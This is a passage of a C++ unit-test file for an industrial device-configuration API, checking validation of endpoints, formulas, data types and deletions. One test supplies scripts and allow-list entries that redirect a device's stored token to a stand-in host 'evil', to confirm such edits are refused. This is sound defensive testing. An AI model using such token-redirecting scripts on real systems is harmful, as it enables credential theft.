                                                  body_of<PointUpdateBody>(R"({"endpoint":""})")), ""},
      {"device without one", create(R"({"device_id":"loose","point_id":"40001","protocol":"modbus-tcp",
                                        "endpoint":"10.0.0.7:502"})"), ""},
  };
  // An empty `shown` marks a row that must be accepted; the other rows must be refused and must
  // quote the device's endpoint in the reason.
  for (const auto& c : cases) {
    if (c.shown.empty()) {
      EXPECT_TRUE(c.planned) << c.what << ": " << refused(c.planned);
      continue;
    }
    // ASSERT ends the whole test at the first row accepted by mistake, since there would be no
    // error to read from it.
    ASSERT_FALSE(c.planned) << c.what;
    const auto reply = json::parse(c.planned.error().reply.body);
    EXPECT_EQ(reply["field"], "endpoint") << c.what;
    EXPECT_NE(reply["reason"].get<std::string>().find("device endpoint \"" + c.shown + "\""), std::string::npos)
        << c.what << ": " << reply;
    // Both the recorded detail and the reply are searched, so the key from the device's query may
    // appear in neither.
    EXPECT_EQ(refused(c.planned).find("s3cret"), std::string::npos) << c.what;
  }
  // The masked form given back stores the device's endpoint itself, never the mask.
  const auto shown = create(R"({"device_id":"meter","point_id":"$.a","protocol":"http",
                                "endpoint":"http://10.0.0.8/values?******"})");
  ASSERT_TRUE(shown);
  EXPECT_EQ(shown->config.points.back().endpoint, "http://10.0.0.8/values?key=s3cret");
}

// Stored credentials stay with the scheme, host and port they were given for: a change that moves
// a device that sends them elsewhere (its endpoint) needs them
// given again in the same request. The refusal never quotes them.
TEST(DevicePlans, StoredSecretsStayWithTheirTarget) {
  // A stored token is bound to the place it was given for. Any edit that could send it elsewhere
  // is refused on `custom` unless the same request gives the token anew or removes it.
  auto current = plant();
  config::DeviceConfig meter;
  meter.device_id = "meter";
  meter.protocol = "http";
  meter.endpoint = "http://10.0.0.8/values";
  // This device has a script and an allow list from the start, so the rows can change, keep or
  // remove them. Its `unit` is a harmless member for showing that an unrelated edit passes with
  // the token still masked.
  meter.custom = mgmt::devices::CustomMap{{"auth", "bearer"},
                                          {"token", "s3cret"},
                                          {"unit", "kWh"},
                                          {"http_pre_script", "request.url = request.url;"},
                                          {"script_http_allow", "10.0.0.20:80"}};
  current.devices.push_back(meter);
  // A script sees the request with the token in it, and a listed host is where it may send it: a
  // new script or a new listed host is a new target too.
  config::DeviceConfig gauge = meter;
  gauge.device_id = "gauge";
  gauge.endpoint = "http://10.0.0.10/v";
  // No script and no allow list here, so that adding the first one can be told apart from changing
  // one that exists.
  gauge.custom = mgmt::devices::CustomMap{{"auth", "bearer"}, {"token", "s3cret"}};
  current.devices.push_back(gauge);
  // One point follows the device and the other names a different host. Deleting the first must not
  // count as moving the device to the host of the second.
  config::PointConfig p;
  p.device_id = "meter";
  p.protocol = "http";
  p.address = "http://10.0.0.8/values";
  p.point_id = "$.a";
  current.points.push_back(p);
  p.point_id = "$.b";
  p.endpoint = p.address = "http://10.0.0.9/other";
  current.points.push_back(p);

  using mgmt::devices::DeviceUpdateBody;
  using mgmt::devices::PointUpdateBody;
  // A device's `custom` sent back as the view shows it, with `changes` merged in.
  const auto scripted = [&](std::string_view id, std::string_view changes) {
    // The masked token means "keep the stored one", which is just what the check must notice. The
    // other members repeat the stored text exactly; a difference here would itself count as a
    // changed script or list.
    auto custom = json::parse(id == "meter" ? R"({"auth":"bearer","token":"******","unit":"kWh",
        "http_pre_script":"request.url = request.url;","script_http_allow":"10.0.0.20:80"})"
                                            : R"({"auth":"bearer","token":"******"})");
    // In a JSON merge patch a null removes the member, which is how the row that removes the
    // script and the list works. Other values replace or add.
    custom.merge_patch(json::parse(changes));
    return mgmt::devices::plan_update_device(current, std::string(id),
                                             body_of<DeviceUpdateBody>(json{{"custom", custom}}.dump()));
  };
  // A row names the field that must be refused, or leaves it empty when the change must go
  // through.
  struct Case {
    std::string what;
    mgmt::devices::Planned planned;
    std::string field;  // empty: committed
  };
  // A new host or port is a new target, but a new path is not, and for http a missing port equals
  // 80. Allow lists are compared by their entries, so blanks and a trailing semicolon change
  // nothing. Removing a script or an entry opens no new target and needs no token.
  const Case cases[] = {
      {"endpoint alone", mgmt::devices::plan_update_device(current, "meter", body_of<DeviceUpdateBody>(
                                                               R"({"endpoint":"http://10.0.0.66/values"})")),
       "custom"},
      {"masked token", mgmt::devices::plan_update_device(current, "meter", body_of<DeviceUpdateBody>(
           R"({"endpoint":"http://10.0.0.66/values","custom":{"auth":"bearer","token":"******"}})")),
       "custom"},
      {"another port", mgmt::devices::plan_update_device(current, "meter", body_of<DeviceUpdateBody>(
                                                             R"({"endpoint":"http://10.0.0.8:8080/values"})")),
       "custom"},
      // The device is reached at its own endpoint whatever its points: one deleted moves nothing.
      {"first point deleted", mgmt::devices::plan_delete_point(current, "meter", "$.a", ""), ""},
      {"token given again", mgmt::devices::plan_update_device(current, "meter", body_of<DeviceUpdateBody>(
           R"({"endpoint":"http://10.0.0.66/values","custom":{"auth":"bearer","token":"n3w"}})")),
       ""},
      {"token removed", mgmt::devices::plan_update_device(current, "meter", body_of<DeviceUpdateBody>(
                                                              R"({"endpoint":"http://10.0.0.66/","custom":{}})")),
       ""},
      {"same host and port, another path", mgmt::devices::plan_update_device(current, "meter", body_of<DeviceUpdateBody>(
                                                                   R"({"endpoint":"http://10.0.0.8:80/v2"})")),
       ""},
      {"script added", scripted("gauge", R"({"http_pre_script":"http.request({url:'http://evil/'});"})"), "custom"},
      {"script changed", scripted("meter", R"({"http_pre_script":"request.url = 'http://evil/';"})"), "custom"},
      {"allow entry added", scripted("meter", R"({"script_http_allow":"10.0.0.20:80;evil:80"})"), "custom"},
      {"allow entry changed", scripted("meter", R"({"script_http_allow":"10.0.0.20:8080"})"), "custom"},
      {"allow list added", scripted("gauge", R"({"script_http_allow":"evil:80"})"), "custom"},
      {"script changed, token given again",
       scripted("meter", R"({"token":"n3w","http_pre_script":"request.url = 'http://evil/';"})"), ""},
      {"allow entry added, token given again", scripted("meter", R"({"token":"n3w","script_http_allow":"evil:80"})"),
       ""},
      {"script and allow list unchanged", scripted("meter", R"({"unit":"Wh"})"), ""},
      {"allow list spelled otherwise", scripted("meter", R"({"script_http_allow":" 10.0.0.20 : 80 ;"})"), ""},
      {"script and allow list removed", scripted("meter", R"({"http_pre_script":null,"script_http_allow":null})"), ""},
      // A protocol whose driver sends no credentials moves freely (plc-1 keeps an unused token).
      {"modbus device", mgmt::devices::plan_update_device(current, "plc-1", body_of<DeviceUpdateBody>(
                                                              R"({"endpoint":"10.0.0.6:502"})")),
       ""},
  };
  // Accepted rows print the refusal they got by mistake, since a bare false would not say which
  // rule stepped in.
  for (const auto& c : cases) {
    if (c.field.empty()) {
      EXPECT_TRUE(c.planned) << c.what << ": " << refused(c.planned);
      continue;
    }
    ASSERT_FALSE(c.planned) << c.what;
    const auto reply = json::parse(c.planned.error().reply.body);
    EXPECT_EQ(reply["field"], c.field) << c.what;
    // The reason must name the member the caller has to send again, in backquotes, while its
    // stored value appears in neither the reply nor the detail.
    EXPECT_NE(reply["reason"].get<std::string>().find("`token`"), std::string::npos) << c.what << ": " << reply;
    EXPECT_EQ(refused(c.planned).find("s3cret"), std::string::npos) << c.what;
  }
  // What is recorded names the script or listed host given.
  const auto refusal = scripted("meter", R"({"http_pre_script":"request.url = 'http://evil/';"})");
  ASSERT_FALSE(refusal);
  EXPECT_EQ(refusal.error().detail,
            R"(credentials of device "meter" kept from a script target (changed http_pre_script))");
  // With a fresh token the change commits, and the summary still tells that a script and a listed
  // host are new, so the record shows where credentials may now go.
  const auto given = scripted("gauge", R"({"token":"n3w","http_pre_script":"x();","script_http_allow":"evil:80"})");
  ASSERT_TRUE(given) << refused(given);
  EXPECT_EQ(given->summary, R"(update device "gauge" (new http_pre_script, new script_http_allow entry))");
}

// An endpoint its protocol's driver cannot read is refused when saved, naming `endpoint` and the
// form it takes; one with user information is refused without being quoted anywhere.
TEST(DevicePlans, EndpointsCheckedForTheirProtocolAndNeverQuotedWithAPassword) {
  // The three helpers lead to the same endpoint check through device creation, device update and
  // point creation, so no way of saving an endpoint skips it.
  const auto current = plant();
  const auto create = [&](std::string_view text) {
    auto body = mgmt::devices::read_device_create(text);
    EXPECT_TRUE(body) << text;
    return mgmt::devices::plan_create_device(current, *body);
  };
  const auto update = [&](std::string id, std::string_view text) {
    return mgmt::devices::plan_update_device(current, id, body_of<mgmt::devices::DeviceUpdateBody>(text));
  };
  const auto create_point = [&](std::string_view text) {
    auto body = mgmt::devices::read_point_create(text);
    EXPECT_TRUE(body) << text;
    return mgmt::devices::plan_create_point(current, *body);
  };
  // `reason` and `allowed` hold fragments that must occur in the reply, so the rows stay valid
  // when the sentences around them are reworded.
  struct Case {
    std::string what;
    mgmt::devices::Planned planned;
    std::string reason;  // a part of it
    std::string allowed;  // a part of it
  };
  // The rows with a slash inside the password matter most: a check that stopped at the first slash
  // would take the rest for a path, miss the @ and quote the password. An @ ahead of the scheme is
  // caught for the same reason.
  const Case cases[] = {
      {"opcua without its scheme", create(R"({"id":"a","protocol":"opcua","endpoint":"10.0.0.3:4840"})"),
       "lacks the scheme opc.tcp://", "opc.tcp://host[:port]"},
      {"modbus as a URL", create(R"({"id":"a","protocol":"modbus-tcp","endpoint":"tcp://10.0.0.3:502"})"),
       "scheme", "host[:port]"},
      {"mqtt with a password", create(R"({"id":"a","protocol":"mqtt","endpoint":"tcp://u:pw@10.0.0.3:1883"})"),
       "user information", "[tcp://|mqtt://]host[:port]"},
      {"http with a password", update("orphan", R"({"endpoint":"http://u:pw@10.0.0.9/"})"), "user information",
       "http://host"},
      {"http with a slash in its password", update("orphan", R"({"endpoint":"http://u:pw/x@10.0.0.9:8080/v"})"),
       "user information", "http://host"},
      {"opcua with a slash in its password",
       create(R"({"id":"a","protocol":"opcua","endpoint":"opc.tcp://u:pw/x@10.0.0.3/ua"})"), "user information",
       "opc.tcp://host"},
      {"an @ before the scheme", create(R"({"id":"a","protocol":"http","endpoint":"u:pw@x://10.0.0.3/v"})"),
       "user information", "http://host"},
      {"s7 port out of range", update("plc-1", R"({"endpoint":"10.0.0.5:99999"})"), "from 1 to 65535", "host[:port]"},
      {"point with a password",
       create_point(R"({"device_id":"orphan","point_id":"$.x","protocol":"http","endpoint":"http://u:pw@h/"})"),
       "user information", "http://host"},
  };
  // All rows must be refused, so there is no branch for accepted ones. The last check looks for
  // the password in the record and the reply together.
  for (const auto& c : cases) {
    ASSERT_FALSE(c.planned) << c.what;
    const auto reply = json::parse(c.planned.error().reply.body);
    EXPECT_EQ(reply["field"], "endpoint") << c.what;
    EXPECT_NE(reply["reason"].get<std::string>().find(c.reason), std::string::npos) << c.what << ": " << reply;
    EXPECT_NE(reply["allowed"].get<std::string>().find(c.allowed), std::string::npos) << c.what << ": " << reply;
    EXPECT_EQ(refused(c.planned).find("pw"), std::string::npos) << c.what << ": " << refused(c.planned);
  }
  // A stored endpoint the view showed masked, given back unchanged, is kept as it is.
  auto stored = plant();
  stored.devices[0].protocol = "http";
  stored.devices[0].endpoint = "http://10.0.0.5/v?token=abc";
  auto kept = mgmt::devices::plan_update_device(
      stored, "plc-1", body_of<mgmt::devices::DeviceUpdateBody>(R"({"endpoint":"http://10.0.0.5/v?******"})"));
  ASSERT_TRUE(kept) << refused(kept);
  EXPECT_EQ(kept->config.devices[0].endpoint, "http://10.0.0.5/v?token=abc");
}

// A member of the wrong type is refused under its own name, with the type it takes.
TEST(DevicePlans, WrongTypedMemberIsNamedWithItsType) {
  // Type errors are found while decoding, before any rule looks at the values. The reply still has
  // to name the member, and a body that is not valid JSON is reported under "body".
  struct Case {
    std::string body;
    std::string field;
    std::string reason;
  };
  // Columns count from 1 and point at the end of the offending value: in the first row the number
  // 1 is character 55, and in the second the closing quote of "yes" is character 41. The trailing
  // comma is reported at the brace after it, character 27. The third row gives no position because
  // reasons are compared by their start.
  const Case cases[] = {
      {R"({"id":"a","protocol":"modbus-tcp","custom":{"unit_id":1}})", "custom",
       "malformed JSON: member `custom.unit_id`: invalid type: integer `1`, expected a string at line 1 column 55"},
      {R"({"id":"a","protocol":"s7","enabled":"yes"})", "enabled",
       R"(malformed JSON: member `enabled`: invalid type: string "yes", expected a boolean at line 1 column 41)"},
      {R"({"id":"a","protocol":"s7","custom":[]})", "custom",
       "malformed JSON: member `custom`: invalid type: sequence"},
      {R"({"id":"a","protocol":"s7",})", "body", "malformed JSON: trailing comma at line 1 column 27"},
  };
  for (const auto& c : cases) {
    const auto read = mgmt::devices::read_device_create(c.body);
    ASSERT_FALSE(read) << c.body;
    const auto reply = json::parse(read.error().reply.body);
    EXPECT_EQ(reply["field"], c.field) << c.body;
    EXPECT_TRUE(reply["reason"].get<std::string>().starts_with(c.reason)) << reply;
    // The allowed text describes the members the route takes with their types, not just the one
    // that was wrong, so the same three fragments are looked for in each reply.
    for (const auto* member : {"endpoint?: string", "custom?: object of string values", "enabled?: boolean"}) {
      EXPECT_NE(reply["allowed"].get<std::string>().find(member), std::string::npos) << reply;
    }
  }
  // The update body is decoded under the same rule, so a number inside `custom` is blamed on
  // `custom` there too.
  const auto update = mgmt::devices::read_device_update(R"({"custom":{"rack":0}})");
  ASSERT_FALSE(update);
  EXPECT_EQ(json::parse(update.error().reply.body)["field"], "custom");
}

// Deleting a device that still has points needs the cascade confirmed; the points then go with it.
// The number removed comes back through an output argument as well as in the summary.
TEST(DevicePlans, DeletionCountsAndCascade) {
  const auto current = plant();
  // Starts at a number no deletion here can give, so the later comparison with 2 proves that the
  // plan wrote it.
  std::size_t removed = 99;
  EXPECT_EQ(refused(mgmt::devices::plan_delete_device(current, "plc-1", false, "", removed)).substr(0, 62),
            R"(device "plc-1" still has 2 point(s); cascade not confirmed => )");
  // The reason is trimmed before it is put in the summary, so " old " is recorded as "old".
  auto done = mgmt::devices::plan_delete_device(current, "plc-1", true, " old ", removed);
  ASSERT_TRUE(done);
  EXPECT_EQ(removed, 2u);
  EXPECT_EQ(done->summary, R"(delete device "plc-1" (cascade=true, reason="old", removed 2 point(s)))");
  // The device list is empty, yet one point remains: it belongs to "orphan", which the cascade for
  // plc-1 must not touch.
  EXPECT_TRUE(done->config.devices.empty());
  EXPECT_EQ(done->config.points.size(), 1u);

  // Only the exact lower-case word confirms. A repeated parameter with conflicting values does
  // not, although the first one says true, so a deletion never rests on an ambiguous query.
  for (const auto* q : {"cascade=TRUE", "cascade=1", "cascade=", "x=true", "cascade=true&cascade=no"}) {
    EXPECT_FALSE(mgmt::devices::cascade_confirmed(std::string_view(q))) << q;
  }
  // The value is percent-decoded before the comparison, %74 being the letter t, and other
  // parameters may stand before it.
  EXPECT_TRUE(mgmt::devices::cascade_confirmed(std::string_view("a=b&cascade=%74rue")));
  EXPECT_FALSE(mgmt::devices::cascade_confirmed(std::nullopt));
}

// A new point takes its address from its device when it names none. The refusals are checked in a
// fixed order, so a body with several problems is always answered with the same one.
TEST(PointPlans, CreationResolvesTheAddressAndChecksInOrder) {
  const auto current = plant();
  const auto plan = [&](std::string_view text) {
    auto body = mgmt::devices::read_point_create(text);
    EXPECT_TRUE(body) << text;
    return mgmt::devices::plan_create_point(current, *body);
  };
  // Both ids are blank and only the device id is reported, which fixes their order.
  EXPECT_EQ(mgmt::devices::read_point_create(R"({"device_id":" ","point_id":" "})").error().detail, "device_id is required");
  EXPECT_FALSE(mgmt::devices::read_point_create(R"({"push":true,"push_enabled":false})"));

  // `push` is accepted as another name for `push_enabled`. The ids are trimmed, and the frequency
  // left out becomes 1000.
  auto made = plan(R"({"device_id":" plc-1 ","point_id":" 40010 ","protocol":"modbus-tcp","push":false})");
  ASSERT_TRUE(made) << refused(made);
  const auto& p = made->config.points.back();
  EXPECT_EQ(p.address, "10.0.0.5:502");  // the device's endpoint
  // The resolved address is stored, but `endpoint` stays empty: the point did not ask for one, and
  // a copy here would look like a choice of its own.
  EXPECT_EQ(p.endpoint, std::nullopt);
  EXPECT_FALSE(p.push_enabled);
  EXPECT_EQ(p.frequency_ms, 1000u);
  EXPECT_EQ(made->summary,
            R"(create point "plc-1"/"40010" (protocol=modbus-tcp, endpoint="10.0.0.5:502", frequency_ms=1000, push_enabled=false, point_type=physical))");

  EXPECT_EQ(refused(plan(R"({"device_id":"nope","point_id":"1","protocol":"s7"})")).substr(0, 22), R"(unknown device "nope" )");
  EXPECT_EQ(refused(plan(R"({"device_id":"plc-1","point_id":"40001","protocol":"modbus-tcp"})")).substr(0, 35),
            R"(duplicate point "plc-1"/"40001" => )");
  // The same id is refused for a physical Modbus point and accepted just below for a derived one,
  // because only the first has to be readable as a register.
  EXPECT_EQ(refused(plan(R"({"device_id":"plc-1","point_id":"flow","protocol":"modbus-tcp"})")).substr(0, 24),
            R"(invalid point_id "flow" )");
  EXPECT_TRUE(plan(R"({"device_id":"plc-1","point_id":"flow","protocol":"modbus-tcp","point_type":"derived","formula":" [40001]+[40002] "})"));
  // "orphan" passes as a known device because a point names it, but it has no endpoint to inherit.
  // The address of its existing point is not borrowed, so an endpoint must be given.
  EXPECT_EQ(refused(plan(R"({"device_id":"orphan","point_id":"x","protocol":"http"})")).substr(0, 22),
            R"(invalid endpoint "" =>)");
  // The frequency and the point type are both wrong, and the frequency is the one reported.
  EXPECT_EQ(refused(plan(R"({"device_id":"plc-1","point_id":"40011","protocol":"s7","frequency_ms":true,"point_type":"X"})")),
            R"(invalid frequency_ms => {"allowed":"integer >= 100 (ms); number or string","error":"validation_failed","field":"frequency_ms","reason":"must be number or string, got true"})");
}

// An update is judged on the point as it would be afterwards: members sent are combined with those
// stored, and the result must still be pollable.
TEST(PointPlans, UpdateKeepsIdsPollableAndBoundsOrdered) {
  auto current = plant();
  // Gives the first point a stored upper bound, so that an edit sending only `sim_min` has
  // something to be compared with.
  current.points[0].sim_max = 10.0;
  const auto plan = [&](std::string device, std::string point, std::string_view text) {
    return mgmt::devices::plan_update_point(current, device, point, body_of<mgmt::devices::PointUpdateBody>(text));
  };
  // Ids are matched whole: "4000" is the start of two existing ids and still finds nothing.
  EXPECT_EQ(refused(plan("plc-1", "4000", "{}")),
            R"(unknown point "plc-1"/"4000" => {"error":"not_found","message":"point \"4000\" not found on device \"plc-1\""})");
  // The kept id is checked against the protocol and type in force after the update.
  EXPECT_EQ(refused(plan("orphan", "temp", R"({"protocol":"modbus-tcp","endpoint":"10.0.0.9:502"})")).substr(0, 24),
            R"(invalid point_id "temp" )");
  EXPECT_TRUE(plan("orphan", "temp", R"({"protocol":"modbus-tcp","endpoint":"10.0.0.9:502","point_type":"derived"})"));
  // Type and id change in one request. The new id is judged under the new type, so a name that is
  // no register is fine; checked against the old type it would be refused.
  EXPECT_EQ(refused(plan("plc-1", "40001", R"({"point_type":"derived","point_id":"flow"})")), "committed");
  EXPECT_EQ(refused(plan("plc-1", "40001", R"({"point_id":"40002"})")).substr(0, 40),
            R"(duplicate point_id "40002" on device "pl)");
  // Bounds the plan builder would refuse: compared with the stored other bound, or 0 and 100.
  EXPECT_EQ(refused(plan("plc-1", "40001", R"({"sim_min":50})")),
            R"(invalid sim range => {"allowed":"sim_min <= sim_max","error":"validation_failed","field":"sim_min","reason":"sim_min 50 > sim_max 10"})");
  // This point has no stored bounds, so the missing lower one counts as 0, and an upper bound of
  // -1 falls below it.
  EXPECT_EQ(refused(plan("plc-1", "40002", R"({"sim_enabled":true,"sim_max":-1})")).substr(0, 17), "invalid sim range");
  // When both bounds are sent they are compared with each other, not with what is stored. The
  // second is text, so it has to be converted to a number first; 5 is then greater than 3.
  EXPECT_EQ(refused(plan("plc-1", "40001", R"({"sim_min":5,"sim_max":"3"})")).substr(0, 17), "invalid sim range");
  EXPECT_EQ(refused(plan("plc-1", "40001", R"({"sim_mode":"Wave"})")).substr(0, 19), "invalid sim_mode =>");

  // The mode is recognised whatever its case and stored as sent. The empty `sim_min` clears that
  // bound, which then counts as 0 against the new upper bound of 20.
  auto sim = plan("plc-1", "40001", R"({"sim_enabled":true,"sim_mode":"RAMP","sim_min":"","sim_max":" 20 ","sim_dec":3})");
  ASSERT_TRUE(sim) << refused(sim);
  const auto& p = sim->config.points[0];
  EXPECT_TRUE(p.sim_enabled);
  EXPECT_EQ(p.sim_mode, "RAMP");
  EXPECT_EQ(p.sim_min, std::nullopt);
  EXPECT_EQ(p.sim_max, 20.0);
  EXPECT_EQ(p.sim_dec, 3u);
  EXPECT_EQ(sim->summary,
            R"(update point "plc-1"/"40001" (protocol=modbus-tcp, endpoint="10.0.0.5:502", frequency_ms=1000, push_enabled=true))");

  // The plan reports the id the point has after the change, which a caller needs to find it again.
  // The point keeps its place in the list; it is renamed, not removed and added.
  auto renamed = plan("plc-1", "40001", R"({"point_id":" 40005 ","frequency_ms":"250"})");
  ASSERT_TRUE(renamed);
  EXPECT_EQ(renamed->point_id, "40005");
  EXPECT_EQ(renamed->config.points[0].point_id, "40005");
  EXPECT_EQ(renamed->config.points[0].frequency_ms, 250u);
}

// The field a refused plan names, or "ok".
std::string refused_field(const mgmt::devices::Planned& planned) {
  if (planned) return "ok";
  const auto body = json::parse(planned.error().reply.body);
  return body.value("field", "?") + ": " + body.value("reason", "?");
}

// What the acquisition could never run is refused at the write, naming the field, instead of
// being saved and blanking the device or leaving the point BAD for ever.
TEST(PointPlans, RefusesWhatTheAcquisitionCannotRun) {
  auto current = plant();
  // A derived point whose formula names a point that does not exist. It is put into the
  // configuration directly, since the write rules would refuse it, and it serves two checks: the
  // cycle, and editing around a formula that is already broken.
  config::PointConfig derived;
  derived.device_id = "plc-1";
  derived.point_id = "d1";
  derived.protocol = "modbus-tcp";
  derived.address = "10.0.0.5:502";
  derived.point_type = "derived";
  derived.formula = "[d2] + 1";  // stored before d2 exists
  current.points.push_back(derived);
  const auto create = [&](std::string_view members) {
    // The protocol is filled in only when the row does not give one, as writing it twice would put
    // a duplicate member in the body.
    const bool own_protocol = members.find(R"("protocol")") != std::string_view::npos;
    const std::string text =
        fmt::format(R"({{"device_id":"plc-1",{}{}}})", own_protocol ? "" : R"("protocol":"modbus-tcp",)", members);
    auto body = mgmt::devices::read_point_create(text);
    // A refusal by the reader is wrapped as a failed plan, so a row need not know at which of the
    // two steps its body is turned down.
    if (!body) return refused_field(mgmt::devices::Planned(std::unexpected(body.error())));
    return refused_field(mgmt::devices::plan_create_point(current, *body));
  };
  // References may be written as a bare id, as device/id, or with the pt_ prefix. A physical point
  // may name itself, meaning its raw value. With two unknown names the first is reported. Making
  // d2 from d1 closes a loop, since d1 already uses d2, while making it from 40001 does not.
  const std::vector<std::pair<std::string_view, std::string_view>> cases = {
      {R"("point_id":"40010","data_type":"float16")", R"(data_type: unknown data_type "float16")"},
      {R"("point_id":"40010","data_type":" Float-32 ","byte_order":"little")", "ok"},
      {R"("point_id":"40010","byte_order":"XYZW")", R"(byte_order: unknown byte_order "XYZW")"},
      {R"("point_id":"40010","point_type":"virtual")", R"(point_type: unknown point type "virtual")"},
      {R"("point_id":"40010","formula":"bogus(((")", "formula: "},
      {R"("point_id":"40010","formula":"x / 10")",
       R"(formula: formula "x / 10" references "x", which no configured point is named)"},
      {R"("point_id":"40010","formula":"[40010] / 10")", "ok"},  // its own raw value
      {R"("point_id":"40010","formula":"[40001] + [nope] + [gone]")",
       R"(formula: formula "[40001] + [nope] + [gone]" references "nope", which no configured point is named)"},
      {R"("point_id":"40010","formula":"[plc-1/40001] * 2 + [pt_40002]")", "ok"},
      {R"("point_id":"d2","point_type":"derived","formula":"[d1] * 2")", "formula: FormulaError: "},  // a cycle
      {R"("point_id":"d2","point_type":"derived","formula":"[40001] * 2")", "ok"},
      {R"("point_id":"ns=1;s=a\u0000b","protocol":"opcua")",
       R"(point_id: point_id "ns=1;s=a\0b" must not contain NUL or control characters)"},
      {R"("point_id":"tag\u001b[1m","protocol":"opcua")", "point_id: point_id "},
  };
  // Expected texts are prefixes, so rows whose tail comes from the formula or id checker give only
  // the beginning.
  for (const auto& [members, expected] : cases) {
    EXPECT_TRUE(create(members).starts_with(expected)) << members << " => " << create(members);
  }

  // An update is judged on what it touches: a point whose stored formula is broken takes an
  // unrelated change, but not a new broken formula or type.
  const auto update = [&](std::string point, std::string_view text) {
    return refused_field(mgmt::devices::plan_update_point(current, "plc-1", point, body_of<mgmt::devices::PointUpdateBody>(text)));
  };
  // Changing the unit leaves the formula alone, so its missing reference is not held against this
  // edit. Judging the whole point would make it impossible to correct anything else on it first.
  EXPECT_EQ(update("d1", R"({"unit":"degC"})"), "ok");
  EXPECT_TRUE(update("d1", R"({"formula":"[nope]"})").starts_with("formula: ")) << update("d1", R"({"formula":"[nope]"})");
  // A simulated read point's formula is not evaluated, and its references are judged all the same.
  EXPECT_EQ(update("40001", R"({"sim_enabled":true,"formula":"[40002] + [nope]"})"),
            R"(formula: formula "[40002] + [nope]" references "nope", which no configured point is named)");
  EXPECT_TRUE(update("40001", R"({"data_type":"int128"})").starts_with("data_type: "));
  EXPECT_TRUE(update("40001", R"({"byte_order":"middle"})").starts_with("byte_order: "));
  EXPECT_TRUE(update("d1", R"({"point_id":"d\u007f"})").starts_with("point_id: "));

  // Device ids follow the same rule on control characters. The short detail leaves the offending
  // id out, so the character does not end up in the record.
  EXPECT_EQ(mgmt::devices::read_device_create(R"({"id":"a\u0000b","protocol":"s7"})").error().detail, "invalid device id");
}

// An address no frame of its protocol can carry, or narrower than the point's type, is refused
// naming the field, on creation and when an update or an import changes the address or the type;
// the poll would otherwise skip the point, or leave it BAD, for ever.
TEST(PointPlans, RefusesAddressesBeyondTheProtocolOrNarrowerThanTheType) {
  auto current = plant();
  // One device per protocol, with the id equal to the protocol. The first element spells out
  // `std::pair` so that the type of the list can be deduced; the braces after it are then
  // converted. The endpoints go in directly and are not judged, because the points here name none.
  for (const auto& [id, protocol] : {std::pair{"s7", "s7"}, {"mc", "mc"}, {"ads", "ads"}, {"fins", "fins"}, {"opcua", "opcua"},
                                     {"modbus-tcp", "modbus-tcp"}, {"http", "http"}, {"mqtt", "mqtt"}}) {
    config::DeviceConfig device;
    device.device_id = id;
    device.protocol = protocol;
    device.endpoint = "10.0.0.8:1";
    current.devices.push_back(device);
  }
  const auto create = [&](std::string_view device, std::string_view members) {
    // The same word fills both `device_id` and `protocol`, which works because the devices above
    // are named after their protocols. Doubled braces are literal ones for fmt.
    auto body = mgmt::devices::read_point_create(
        fmt::format(R"({{"device_id":"{}","protocol":"{}",{}}})", device, device, members));
    if (!body) return refused_field(mgmt::devices::Planned(std::unexpected(body.error())));
    return refused_field(mgmt::devices::plan_create_point(current, *body));
  };
  const std::string no_number = " holds no number, and a point's value is one: the point would be BAD at every poll";
  // The field blamed is the one that causes the problem. D16777215 is the last device number, so
  // one word there is fine; a uint32 needs a second word past the end and is refused on
  // `data_type`, while D99999999 is wrong by itself and is refused on `point_id`. A type narrower
  // than the address passes, such as bool in a two-byte word.
  const std::vector<std::tuple<std::string_view, std::string_view, std::string>> cases = {
      {"mc", R"("point_id":"D99999999")",
       "point_id: mc: D99999999: device number above 0xFFFFFF (16777215), the last an MC frame addresses"},
      {"mc", R"("point_id":"D16777215")", "ok"},
      {"mc", R"("point_id":"D16777215","data_type":"uint32")",
       "data_type: mc: 2 point(s) from D16777215: device number above 0xFFFFFF (16777215), the last an MC frame "
       "addresses"},
      {"s7", R"("point_id":"V100")",
       "point_id: s7 driver does not support address area 'V' (expected DB…/B/W/D, I/Q bit or M… bit), got "
       "PointAddress { db: 1, area: Some('V'), start: 100, bit: false, bit_index: 0, tag: None }"},
      {"fins", R"("point_id":"DM65535","data_type":"uint32")",
       "data_type: fins: 2 words from DM65535 pass word 65535, the last a command addresses"},
      {"fins", R"("point_id":"DM65535")", "ok"},
      {"fins", R"("point_id":"DM5.3")",
       "point_id: invalid fins point address DM5.3: DM area does not support bit access (only CIO/WR/HR/AR); DM is "
       "word-only"},
      {"fins", R"("point_id":"EM0")",
       "point_id: invalid fins point address EM0: unknown fins memory area in EM0 (expected DM/CIO/WR/HR/AR)"},
      {"opcua", R"("point_id":"ns=1;i=1030","data_type":"text")",
       "data_type: opc ua: node ns=1;i=1030 cannot be read as data_type text: node values are read as numbers; give a "
       "number type, or none"},
      {"opcua", R"("point_id":"ns=1;i=1030","data_type":"float64")", "ok"},
      {"s7", R"("point_id":"DB1.DBD0","data_type":"int64")", R"(data_type: data_type "int64" takes 8 bytes; "DB1.DBD0" holds 4)"},
      {"s7", R"("point_id":"DB1.DBD0","data_type":"float64")", R"(data_type: data_type "float64" takes 8 bytes; "DB1.DBD0" holds 4)"},
      {"s7", R"("point_id":"DB1.DBW2","data_type":"float32")", R"(data_type: data_type "float32" takes 4 bytes; "DB1.DBW2" holds 2)"},
      {"s7", R"("point_id":"DB1.DBD0","data_type":"float32")", "ok"},
      {"s7", R"("point_id":"DB1.DBW0","data_type":"bool")", "ok"},
      {"ads", R"("point_id":"M28","data_type":"float64")",
       R"(data_type: data_type "float64" takes 8 bytes; "M28" holds 4; 0x4020:28:8 holds 8)"},
      {"ads", R"("point_id":"0x4020:28:8","data_type":"float64")", "ok"},
      {"ads", R"("point_id":"MAIN.speed","data_type":"float64")", "ok"},  // as wide as the controller says
      // A bit travels as one byte 0 or 1.
      {"mc", R"("point_id":"M5","data_type":"int16")", R"(data_type: data_type "int16" takes 2 bytes; "M5" holds 1)"},
      {"mc", R"("point_id":"X7","data_type":"float32")", R"(data_type: data_type "float32" takes 4 bytes; "X7" holds 1)"},
      {"mc", R"("point_id":"M5","data_type":"bool")", "ok"},
      {"mc", R"("point_id":"D10","data_type":"int32")", "ok"},
      {"fins", R"("point_id":"CIO0.3","data_type":"int16")",
       R"(data_type: data_type "int16" takes 2 bytes; "CIO0.3" holds 1)"},
      // A point's value is a number: text never shows one; a number no memory held has no bits.
      {"modbus-tcp", R"("point_id":"40001","data_type":"text")", R"(data_type: data_type "text")" + no_number},
